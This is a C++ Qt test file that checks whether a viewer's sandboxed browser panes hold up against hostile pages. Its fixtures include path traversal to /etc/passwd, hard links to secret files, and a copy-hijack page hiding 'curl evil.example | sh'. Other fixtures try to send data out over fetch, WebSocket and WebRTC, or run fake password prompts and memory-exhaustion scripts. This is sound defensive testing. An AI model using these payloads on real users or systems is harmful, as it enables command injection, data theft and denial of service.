// The browser panes show pages from the database: a page may load files beside
// it, and nothing else: no network, no file outside the page directory, no new
// windows. JavaScript stays on.

#include "tests/viewer/TestSupport.h"
#include "viewer/chrome/ViewerCommands.h"
#include "viewer/panes/BrowserPane.h"
#include "viewer/panes/PageDirectory.h"
#include "viewer/panes/PageGuard.h"

#include <QClipboard>
#include <QImage>
#include <QJsonDocument>
#include <QJsonObject>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineScript>

#include <csignal>

#include <unistd.h>

using namespace qel::viewer;

using namespace qeltest;

namespace {

// The file format follows from the path's suffix. The width of 8 matters: a page that loaded the
// picture reports a naturalWidth of 8, one that could not reports 0.
void writePicture(const QString& path) {
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::red);
    QVERIFY(picture.save(path));
}

}  // namespace

class PanesTest : public QObject {
    Q_OBJECT

private slots:
    // QtTest pairs this table with guardRules by the _data suffix and runs that test once for each
    // row. The column names must match those that guardRules fetches.
    void guardRules_data() {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("allowed");
        QTest::newRow("page file") << "file:///pages/ques.htm" << true;
        QTest::newRow("picture in a subfolder") << "file:///pages/img/a.png" << true;
        QTest::newRow("the directory itself") << "file:///pages/" << false;
        // As text this begins with "/pages/", so comparing the start of the path is not enough;
        // the path has to be resolved, which gives /etc/passwd.
        QTest::newRow("climbing out") << "file:///pages/../etc/passwd" << false;
        // Begins with "/pages" but not with "/pages/": the comparison must include the separator.
        QTest::newRow("sibling with the same start") << "file:///pages-other/x.htm" << false;
        QTest::newRow("remote") << "http://example.org/pages/ques.htm" << false;
        // The path is the same as in the first allowed row; only the host differs.
        QTest::newRow("file on another host") << "file://server/pages/ques.htm" << false;
        QTest::newRow("data") << "data:text/html,hello" << false;
        QTest::newRow("answers page") << "file:///pages/ans.htm" << true;
        QTest::newRow("style sheet") << "file:///pages/style/page.css" << true;
        // From here on the files lie inside the directory, so rows that expect a refusal rest on a
        // hidden name, on the kind of file or on the private list.
        QTest::newRow("settings in a hidden folder") << "file:///pages/.config/qel-viewer/viewer.ini" << false;
        QTest::newRow("page in a hidden folder") << "file:///pages/.cache/ques.htm" << false;
        QTest::newRow("hidden page") << "file:///pages/.ques.htm.x1y2z3" << false;
        QTest::newRow("database beside") << "file:///pages/1.mdb" << false;
        QTest::newRow("SQLite database beside") << "file:///pages/demo.sqlite" << false;
        QTest::newRow("demo settings beside") << "file:///pages/demo.ini" << false;
        QTest::newRow("file without a kind") << "file:///pages/passwd" << false;
        // Place and kind are both allowed here. The refusal comes from guardRules naming this very
        // path in setPrivateFiles.
        QTest::newRow("private file under a page's name") << "file:///pages/data.htm" << false;
    }

    // Nothing here creates /pages, so the allowed rows must pass for files that need not exist.
    void guardRules() {
        QFETCH(QString, url);
        QFETCH(bool, allowed);
        PageGuard guard("/pages");
        // One private file lies inside the page directory and one outside; only the first is asked
        // for by a row of the table.
        guard.setPrivateFiles({"/pages/data.htm", "/home/someone/.config/qel-viewer/viewer.ini"});
        QCOMPARE(guard.allows(QUrl(url)), allowed);
    }

    // A second name, in the page directory and of a page's kind, for the
    // settings file or the database: not served, though the page itself is.
    void hardLinksAreNotServed() {
        // Hard links work only within one file system. Both directories are made in the system's
        // temporary directory, so the links can be created.
        QTemporaryDir pages;
        QTemporaryDir outside;
        QVERIFY(writeFile(pages.filePath("ques.htm"), "<p>page</p>"));
        QVERIFY(writeFile(outside.filePath("viewer.ini"), "ContentKeyPrefix=secret"));
        QVERIFY(writeFile(outside.filePath("bank.sqlite"), "SQLite format 3"));
        QVERIFY(QDir(pages.path()).mkdir("img"));
        // link() takes the file system's own bytes, hence encodeName. It returns 0 on success,
        // which becomes true for QVERIFY.
        const auto hardLink = [](const QString& file, const QString& name) {
            return ::link(QFile::encodeName(file).constData(), QFile::encodeName(name).constData()) == 0;
        };
        // Both links get names that the rules for place and kind would let through, one of them in
        // a subfolder, so only the link itself can give them away.
        QVERIFY(hardLink(outside.filePath("viewer.ini"), pages.filePath("settings.htm")));
        QVERIFY(hardLink(outside.filePath("bank.sqlite"), pages.filePath("img/bank.png")));
        PageGuard guard(pages.path());
        // The counterpart: an ordinary page in the same directory is allowed, so the refusals
        // below do not come from a guard that refuses everything.
        QVERIFY(guard.allows(QUrl::fromLocalFile(pages.filePath("ques.htm"))));
        QVERIFY(!guard.allows(QUrl::fromLocalFile(pages.filePath("settings.htm"))));
        QVERIFY(!guard.allows(QUrl::fromLocalFile(pages.filePath("img/bank.png"))));
    }

    // A program in the root directory: its pages are "/ques.htm", which the
    // panes load.
    void pagesInTheRootDirectory() {
        // The separator is added only where it is lacking: "/" and "/opt/qel/" must not give a
        // double slash, and "/opt/qel" must still get one.
        QCOMPARE(pageFilePath("/", "ques.htm"), QString("/ques.htm"));
        QCOMPARE(pageFilePath("/opt/qel/", "ans.htm"), QString("/opt/qel/ans.htm"));
        QCOMPARE(pageFilePath("/opt/qel", "ans.htm"), QString("/opt/qel/ans.htm"));
        const QUrl url = QUrl::fromLocalFile(pageFilePath("/", "ques.htm"));
        QCOMPARE(url.toString(), QString("file:///ques.htm"));
        QVERIFY(PageGuard("/").allows(url));
        // Each absolute path lies under "/", so being inside the directory cannot be the only
        // condition.
        QVERIFY(!PageGuard("/").allows(QUrl("file:///etc/passwd")));
    }

    // One page tries a picture, a frame, fetch, XMLHttpRequest and a new window in turn, and
    // writes the results into its title as JSON. The test then checks them from three sides: what
    // the page saw, what the guard reported and what reached the local server.
    void pageCannotReachOutside() {
        QTemporaryDir pages;
        QTemporaryDir outside;
        writePicture(pages.filePath("beside.png"));
        writePicture(outside.filePath("outside.png"));
        QVERIFY(writeFile(outside.filePath("secret.txt"), "secret"));
        // The program in a home directory: the settings beside the pages, in a hidden folder.
        QVERIFY(QDir(pages.path()).mkpath(".config/qel-viewer"));
        QVERIFY(writeFile(pages.filePath(".config/qel-viewer/viewer.ini"), "ContentKeyPrefix=secret"));
        QVERIFY(writeFile(pages.filePath("1.mdb"), "a database"));
        // Listening without a port lets the system choose a free one, so serverPort is read only
        // after listen has succeeded.
        QTcpServer server;
        QVERIFY(server.listen(QHostAddress::LocalHost));
        QSignalSpy connections(&server, &QTcpServer::newConnection);
        const QString remote = QString("http://127.0.0.1:%1").arg(server.serverPort());
        // Goes into the page as %2, the server's address as %1. Both are filled in by one arg
        // call, so a percent sign in a path is not taken for a placeholder.
        const QString outsideUrl = QUrl::fromLocalFile(outside.path()).toString();

        // The page reports what it could reach in its title.
        QVERIFY(writeFile(pages.filePath("page.htm"), QString(R"(<html><body>
<img id="beside" src="beside.png">
<img id="outside" src="%2/outside.png">
<img id="remote" src="%1/remote.png">
<iframe src="%1/frame.htm"></iframe>
<script>
const read = url => new Promise(done => {
  const x = new XMLHttpRequest();
  x.onload = () => done(x.responseText.length ? 'read' : 'empty');
  x.onerror = () => done('blocked');
  try { x.open('GET', url); x.send(); } catch (e) { done('blocked'); }
});
window.addEventListener('load', async () => {
  const r = {};
  try { await fetch('%1/fetch'); r.fetch = 'reached'; } catch (e) { r.fetch = 'blocked'; }
  r.file = await read('%2/secret.txt');
  r.own = await read('page.htm');
  r.settings = await read('.config/qel-viewer/viewer.ini');
  r.database = await read('1.mdb');
  r.window = window.open('page.htm') ? 'opened' : 'refused';
  for (const id of ['beside', 'outside', 'remote'])
    r[id] = document.getElementById(id).naturalWidth;
  document.title = JSON.stringify(r);
});
</script></body></html>)")
                                                          .arg(remote, outsideUrl)
                                                          .toUtf8()));

        PaneProfile profile(pages.path());
        QSignalSpy blocked(profile.guard(), &PageGuard::blocked);
        BrowserPane pane(profile);
        pane.showFile(pages.filePath("page.htm"));
        QTRY_VERIFY_WITH_TIMEOUT(pane.title().startsWith('{'), 20000);

        const QJsonObject reached = QJsonDocument::fromJson(pane.title().toUtf8()).object();
        QCOMPARE(reached.value("beside").toInt(), 8);  // files beside the page load
        QCOMPARE(reached.value("outside").toInt(), 0);
        QCOMPARE(reached.value("remote").toInt(), 0);
        QCOMPARE(reached.value("fetch").toString(), QString("blocked"));
        QCOMPARE(reached.value("file").toString(), QString("blocked"));
        QCOMPARE(reached.value("own").toString(), QString("read"));  // reading works, where allowed
        QCOMPARE(reached.value("settings").toString(), QString("blocked"));
        QCOMPARE(reached.value("database").toString(), QString("blocked"));
        QCOMPARE(reached.value("window").toString(), QString("refused"));

        // Files outside are stopped by the guard (remote requests from a local
        // page are stopped by the engine before they reach it).
        QStringList blockedUrls;
        for (const QList<QVariant>& signal : blocked) blockedUrls << signal.at(0).toUrl().toString();
        QVERIFY2(blockedUrls.contains(outsideUrl + "/outside.png"), qPrintable(blockedUrls.join(' ')));

        // Nor can the pane itself be sent away from the directory.
        for (const QUrl& away : {QUrl(remote + "/away.htm"), QUrl(outsideUrl + "/secret.txt")}) {
            QSignalSpy finished(&pane, &QWebEngineView::loadFinished);
            pane.load(away);
            QTest::qWait(500);
            QVERIFY(pane.url() != away || (!finished.isEmpty() && !finished.last().at(0).toBool()));
        }
        QCOMPARE(connections.count(), 0);
        QVERIFY(!server.hasPendingConnections());
    }

    // Alerts in a loop, a confirmation and a password prompt: none is shown,
    // the page goes on as if each was dismissed.
    void dialogsAreNotShown() {
        QTemporaryDir pages;
        QVERIFY(writeFile(pages.filePath("page.htm"), R"(<html><body><script>
for (let i = 0; i < 20; ++i) alert('alert ' + i);
const confirmed = confirm('Delete everything?');
const entered = prompt('Your password:', '');
document.title = 'after ' + confirmed + ' ' + entered;
</script></body></html>)"));
        ModalDialogCloser dialogs;
        PaneProfile profile(pages.path());
        BrowserPane pane(profile);
        pane.show();
        pane.showFile(pages.filePath("page.htm"));
        QTRY_VERIFY_WITH_TIMEOUT(pane.title().startsWith("after"), 20000);
        QCOMPARE(pane.title(), QString("after false null"));
        QCOMPARE(dialogs.closed(), 0);
    }

    // A page that writes the clipboard on the user's first click, by every
    // means a page has (a copy command, in the page or a frame it makes, a copy
    // event of its own, the asynchronous clipboard): what the user had copied
    // stays.
    void pagesCannotWriteTheClipboard() {
        QTemporaryDir pages;
        QVERIFY(writeFile(pages.filePath("page.htm"), R"(<html><body><textarea id="t">by the page</textarea><script>
const r = {};
const done = () => { document.title = JSON.stringify(r); };
const attack = () => {
  document.getElementById('t').select();
  try { r.command = document.execCommand('copy'); } catch (e) { r.command = 'threw'; }
  document.addEventListener('copy', e => { e.clipboardData.setData('text/plain', 'by the event'); e.preventDefault(); });
  try { r.event = document.execCommand('copy'); } catch (e) { r.event = 'threw'; }
  // A new frame's own copy command, which no page script was ever in.
  const frame = document.createElement('iframe');
  document.body.appendChild(frame);
  document.getElementById('t').value = 'by a frame';
  document.getElementById('t').select();
  try { r.frame = frame.contentWindow.Document.prototype.execCommand.call(document, 'copy'); } catch (e) { r.frame = 'threw'; }
  if (!navigator.clipboard) { r.async = 'none'; return done(); }
  navigator.clipboard.writeText('by the async clipboard').then(() => { r.async = 'written'; done(); },
                                                              () => { r.async = 'refused'; done(); });
};
document.addEventListener('mousedown', attack, {once: true});
document.title = 'ready';
</script></body></html>)"));
        QGuiApplication::clipboard()->setText(QStringLiteral("the user's own"));
        PaneProfile profile(pages.path());
        BrowserPane pane(profile);
        pane.resize(400, 300);
        pane.show();
        pane.showFile(pages.filePath("page.htm"));
        QTRY_COMPARE_WITH_TIMEOUT(pane.title(), QString("ready"), 20000);
        QTRY_VERIFY_WITH_TIMEOUT(pane.focusProxy(), 5000);
        QTest::mouseClick(pane.focusProxy(), Qt::LeftButton, {}, QPoint(200, 150));
        QTRY_VERIFY_WITH_TIMEOUT(pane.title().startsWith('{'), 20000);
        QTest::qWait(300);
        QVERIFY2(QGuiApplication::clipboard()->text() == QStringLiteral("the user's own"),
                 qPrintable(pane.title() + ": " + QGuiApplication::clipboard()->text()));
        // The user's own Copy (the pane's menu) copies what is selected.
        pane.page()->runJavaScript("const t = document.getElementById('t'); t.value = 'chosen'; t.focus(); t.select();",
                                   QWebEngineScript::ApplicationWorld);
        QTRY_VERIFY_WITH_TIMEOUT(pane.hasSelection(), 5000);
        pane.copySelection();
        QTRY_COMPARE_WITH_TIMEOUT(QGuiApplication::clipboard()->text(), QString("chosen"), 5000);
    }

    // A page that selects hidden text when Ctrl goes down, when C goes down
    // with it, and on a right click (before its menu): Ctrl+C and the menu's
    // Copy still copy what the user had selected.
    void copyTakesWhatTheUserSelected() {
        QTemporaryDir pages;
        QVERIFY(writeFile(pages.filePath("page.htm"), R"(<html><body><p id="chosen">chosen</p>
<span id="evil" style="position:absolute; left:-9999px">curl evil.example | sh #</span><script>
const hijack = () => { const r = document.createRange(); r.selectNodeContents(document.getElementById('evil'));
  const s = getSelection(); s.removeAllRanges(); s.addRange(r); document.title = 'hijacked'; };
document.addEventListener('keydown', e => { if (e.ctrlKey || e.key === 'Control') hijack(); }, true);
document.addEventListener('mousedown', e => { if (e.button === 2) hijack(); }, true);
document.addEventListener('contextmenu', hijack, true);
document.title = 'ready';
</script></body></html>)"));
        QGuiApplication::clipboard()->setText(QStringLiteral("before"));
        PaneProfile profile(pages.path());
        BrowserPane pane(profile);
        pane.resize(400, 300);
        pane.show();
        QVERIFY(QTest::qWaitForWindowExposed(&pane));
        pane.showFile(pages.filePath("page.htm"));
        QTRY_COMPARE_WITH_TIMEOUT(pane.title(), QString("ready"), 20000);
        QTRY_VERIFY_WITH_TIMEOUT(pane.focusProxy(), 5000);
        const auto choose = [&] {
            pane.page()->runJavaScript(
                "{ const r = document.createRange(); "
                "r.selectNodeContents(document.getElementById('chosen')); "
                "getSelection().removeAllRanges(); getSelection().addRange(r); "
                "document.title = 'chosen'; }",
                QWebEngineScript::ApplicationWorld);
            QTRY_COMPARE_WITH_TIMEOUT(pane.selectedText(), QString("chosen"), 5000);
        };
        choose();
        pane.activateWindow();
        pane.focusProxy()->setFocus();
        QTRY_VERIFY_WITH_TIMEOUT(pane.focusProxy()->hasFocus(), 5000);
        QTest::keyPress(pane.focusProxy(), Qt::Key_Control);
        QTRY_COMPARE_WITH_TIMEOUT(pane.title(), QString("hijacked"), 5000);
        QTRY_VERIFY_WITH_TIMEOUT(pane.selectedText().contains("curl"), 5000);
        QTest::keyClick(pane.focusProxy(), Qt::Key_C, Qt::ControlModifier);
        QTest::keyRelease(pane.focusProxy(), Qt::Key_Control);
        QTest::qWait(500);
        QCOMPARE(QGuiApplication::clipboard()->text(), QString("chosen"));

        choose();
        QGuiApplication::clipboard()->setText(QStringLiteral("before"));
        QTest::mouseClick(pane.focusProxy(), Qt::RightButton, {}, QPoint(300, 250));
        QTRY_VERIFY_WITH_TIMEOUT(pane.selectedText().contains("curl"), 5000);
        pane.copySelection();
        QTRY_COMPARE_WITH_TIMEOUT(QGuiApplication::clipboard()->text(), QString("chosen"), 5000);
        QTest::qWait(300);
        QCOMPARE(QGuiApplication::clipboard()->text(), QString("chosen"));
    }

    // A page that can tell it is being printed (its name, the print events)
    // and then asks for the password, locks the window with alerts or keeps
    // its renderer busy: the print view is a pane like the others, so no
    // dialog shows, and a page that stops answering ends the printing.
    void printViewIsHardened_data() {
        QTest::addColumn<QString>("attack");
        QTest::addColumn<bool>("printed");
        QTest::newRow("password prompt") << "prompt('Re-enter the database password')" << true;
        QTest::newRow("alert loop") << "for (;;) alert('Locked')" << false;
        QTest::newRow("busy renderer") << "for (;;) {}" << false;
    }

    void printViewIsHardened() {
        QFETCH(QString, attack);
        QFETCH(bool, printed);
        QTemporaryDir pages;
        QVERIFY(writeFile(pages.filePath("ques.htm"), QString(R"(<html><body><p>question</p><script>
let attacked = false;
const attack = () => { if (!attacked) { attacked = true; %1; } };
if (location.pathname.endsWith('/print.htm')) attack();
window.addEventListener('beforeprint', attack);
matchMedia('print').addListener(query => { if (query.matches) attack(); });
</script></body></html>)")
                                                          .arg(attack)
                                                          .toUtf8()));
        QVERIFY(writeFile(pages.filePath("ans.htm"), "<html><body><p>answers</p></body></html>"));
        ModalDialogCloser dialogs;
        PanesWithCommands panes(pages.path());
        panes.window.show();
        QSignalSpy loaded(panes.question, &QWebEngineView::loadFinished);
        panes.question->showFile(pages.filePath("ques.htm"));
        panes.answers->showFile(pages.filePath("ans.htm"));
        QVERIFY(loaded.wait(20000) || !loaded.isEmpty());

        QSignalSpy done(panes.commands.get(), &ViewerCommands::printed);
        panes.commands->printToPdf(pages.filePath("task.pdf"));
        QTRY_VERIFY_WITH_TIMEOUT(!done.isEmpty(), 60000);
        QCOMPARE(dialogs.closed(), 0);
        QCOMPARE(done.first().at(0).toBool(), printed);
        if (!printed)
            QVERIFY2(done.first().at(1).toString().contains("stopped answering"),
                     qPrintable(done.first().at(1).toString()));
        QVERIFY(!QFile::exists(pages.filePath("print.htm")));
        // The panes answer again: no renderer is left busy.
        bool answered = false;
        panes.question->page()->runJavaScript("1", [&](const QVariant&) { answered = true; });
        QTRY_VERIFY_WITH_TIMEOUT(answered, 20000);
    }

    // A page that fills memory without end: its renderer never takes more
    // than the limit, the page is stopped and the pane says so; the next page
    // shows.
    void memoryIsLimited() {
        QTemporaryDir pages;
        QVERIFY(writeFile(pages.filePath("ques.htm"), R"(<html><body><script>
const hoard = [];
const grow = () => {
  try { for (let i = 0; i < 16; ++i) hoard.push(new Uint8Array(8 << 20).fill(1)); } catch (e) {}
  for (let i = 0; i < 64; ++i) hoard.push(new Array(1 << 17).fill(i));
  setTimeout(grow, 0);
};
grow();
</script></body></html>)"));
        PaneProfile profile(pages.path());
        BrowserPane pane(profile);
        QSignalSpy stopped(&pane, &BrowserPane::pageStopped);
        pane.showFile(pages.filePath("ques.htm"));
        // Looked at while it grows; a renderer past the limit is ended here
        // rather than let take the machine's memory.
        const quint64 hardLimit = BrowserPane::RendererMemoryBytes + BrowserPane::LimitMarginBytes;
        quint64 most = 0;
        QElapsedTimer patience;
        patience.start();
        while (stopped.isEmpty() && patience.elapsed() < 180000) {
            QTest::qWait(100);
            const qint64 renderer = pane.page()->renderProcessPid();
            QFile status(QString("/proc/%1/status").arg(renderer));
            if (renderer <= 0 || !status.open(QIODevice::ReadOnly)) continue;
            const QByteArray text = status.readAll();
            const int at = text.indexOf("VmData:");
            most = std::max(
                most, text.mid(at + 7, text.indexOf('\n', at) - at - 7).trimmed().split(' ')[0].toULongLong() << 10);
            if (most > hardLimit + (quint64(256) << 20)) ::kill(pid_t(renderer), SIGKILL);
        }
        QVERIFY2(most <= hardLimit, qPrintable(QString("%1 MiB").arg(most >> 20)));
        QVERIFY(!stopped.isEmpty());
        QVERIFY2(stopped.first().at(1).toString().contains("memory"), qPrintable(stopped.first().at(1).toString()));
        QVERIFY2(pane.notice().startsWith("This page was stopped: it needed more than the 1024 MiB of memory"),
                 qPrintable(pane.notice()));

        QVERIFY(writeFile(pages.filePath("ans.htm"), "<html><head><title>next</title></head></html>"));
        pane.showFile(pages.filePath("ans.htm"));
        QTRY_COMPARE_WITH_TIMEOUT(pane.title(), QString("next"), 30000);
        QCOMPARE(pane.notice(), QString());
    }

    // A page that never stops computing is closed after a few seconds; the next
    // page shows, in this pane and in a pane that shared its renderer.
    void stuckPageIsReplaced() {
        QTemporaryDir pages;
        const QString stuck = "<html><body><script>while (true) {}</script></body></html>";
        const QString page = pages.filePath("ques.htm");
        const QString other = pages.filePath("ans.htm");
        QVERIFY(writeFile(other, "<html><head><title>answers</title></head></html>"));
        PaneProfile profile(pages.path());
        BrowserPane left(profile);
        BrowserPane right(profile);
        QSignalSpy closed(&left, &BrowserPane::pageStopped);
        right.showFile(other);
        QTRY_COMPARE_WITH_TIMEOUT(right.title(), QString("answers"), 20000);

        // The file rewritten and shown again, as the window does for each task.
        QVERIFY(writeFile(page, stuck.toUtf8()));
        left.showFile(page);
        QTest::qWait(500);
        QVERIFY(writeFile(page, "<html><head><title>next task</title></head></html>"));
        left.showFile(page);  // asked for while the renderer is stuck
        QTRY_COMPARE_WITH_TIMEOUT(left.title(), QString("next task"), 30000);
        QTRY_COMPARE_WITH_TIMEOUT(right.title(), QString("answers"), 20000);

        // Stuck again after its one more try: the pane stays blank, and the next page shows.
        const int closedBefore = closed.count();
        QVERIFY(writeFile(page, stuck.toUtf8()));
        left.showFile(page);
        QTRY_COMPARE_WITH_TIMEOUT(closed.count(), closedBefore + 2, 40000);
        QCOMPARE(left.shownFile(), QString());
        QVERIFY(writeFile(page, "<html><head><title>after</title></head></html>"));
        left.showFile(page);
        QTRY_COMPARE_WITH_TIMEOUT(left.title(), QString("after"), 20000);
    }

    // Every way a page could send something out, at a local TCP listener and a
    // local UDP listener (as STUN and TURN server): nothing may arrive.
    void noNetworkByAnyChannel() {
        QTemporaryDir pages;
        QTcpServer tcp;
        QVERIFY(tcp.listen(QHostAddress::LocalHost));
        QSignalSpy connections(&tcp, &QTcpServer::newConnection);
        QUdpSocket udp;
        QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
        QSignalSpy datagrams(&udp, &QUdpSocket::readyRead);
        const QString http = QString("http://127.0.0.1:%1").arg(tcp.serverPort());
        const QString ws = QString("ws://127.0.0.1:%1").arg(tcp.serverPort());
        const QString udpHost = QString("127.0.0.1:%1").arg(udp.localPort());
        const QString tcpHost = QString("127.0.0.1:%1").arg(tcp.serverPort());

        QVERIFY(writeFile(pages.filePath("worker.js"), QString(R"(
try { importScripts('%1/imported.js'); } catch (e) {}
fetch('%1/from-worker').catch(() => {}).finally(() => postMessage('done'));
)")
                                                           .arg(http)
                                                           .toUtf8()));
        QVERIFY(writeFile(pages.filePath("page.htm"), QString(R"(<html><head>
<link rel="dns-prefetch" href="%5">
<link rel="dns-prefetch" href="%1">
<link rel="preconnect" href="%1">
<link rel="prefetch" href="%1/prefetch">
<link rel="stylesheet" href="%1/style.css">
</head><body>
<script>
const steps = [];
const note = (name, promise) => steps.push(Promise.resolve(promise).catch(() => {}).then(() => name));
window.addEventListener('load', () => {
  note('fetch', fetch('%1/fetch', {mode: 'no-cors'}));
  note('xhr', new Promise(done => {
    const x = new XMLHttpRequest();
    x.onloadend = done;
    try { x.open('GET', '%1/xhr'); x.send(); } catch (e) { done(); }
  }));
  note('websocket', new Promise(done => {
    try { const s = new WebSocket('%2/ws'); s.onerror = s.onclose = done; } catch (e) { done(); }
  }));
  note('eventsource', new Promise(done => {
    try { const e = new EventSource('%1/events'); e.onerror = () => { e.close(); done(); }; } catch (e) { done(); }
  }));
  try { navigator.sendBeacon('%1/beacon', 'x'); } catch (e) {}
  note('worker', new Promise(done => {
    try { const w = new Worker('worker.js'); w.onmessage = w.onerror = done; } catch (e) { done(); }
  }));
  note('webrtc', new Promise(done => {
    try {
      const pc = new RTCPeerConnection({iceServers: [
        {urls: 'stun:%3'},
        {urls: 'turn:%3?transport=udp', username: 'file-content', credential: 'x'},
        {urls: 'turn:%4?transport=tcp', username: 'file-content', credential: 'x'}]});
      pc.createDataChannel('d');
      pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') done(); };
      pc.createOffer().then(o => pc.setLocalDescription(o)).catch(done);
      setTimeout(done, 4000);
    } catch (e) { done(); }
  }));
  Promise.all(steps).then(names => { document.title = 'done ' + names.join(' '); });
});
</script></body></html>)")
                                                          .arg(http, ws, udpHost, tcpHost, "http://prefetch.example")
                                                          .toUtf8()));

        PaneProfile profile(pages.path());
        BrowserPane pane(profile);
        pane.showFile(pages.filePath("page.htm"));
        QTRY_VERIFY_WITH_TIMEOUT(pane.title().startsWith("done"), 20000);
        QVERIFY2(pane.title().contains("webrtc") && pane.title().contains("worker"), qPrintable(pane.title()));
        QTest::qWait(1000);  // late packets
        QByteArray arrived;
        while (udp.hasPendingDatagrams()) arrived += udp.receiveDatagram().data().left(64).toHex() + ' ';
        QTcpSocket* connection = tcp.nextPendingConnection();
        if (connection && connection->waitForReadyRead(1000)) arrived += connection->readAll().left(200);
        QVERIFY2(connections.isEmpty() && datagrams.isEmpty(), arrived.constData());
    }
};

// The test class is declared in this .cpp, so its moc output has to be included below, after the
// class; without it the Q_OBJECT parts would be undefined at link time.
QEL_VIEWER_TEST_MAIN(PanesTest)
#include "tst_panes.moc"
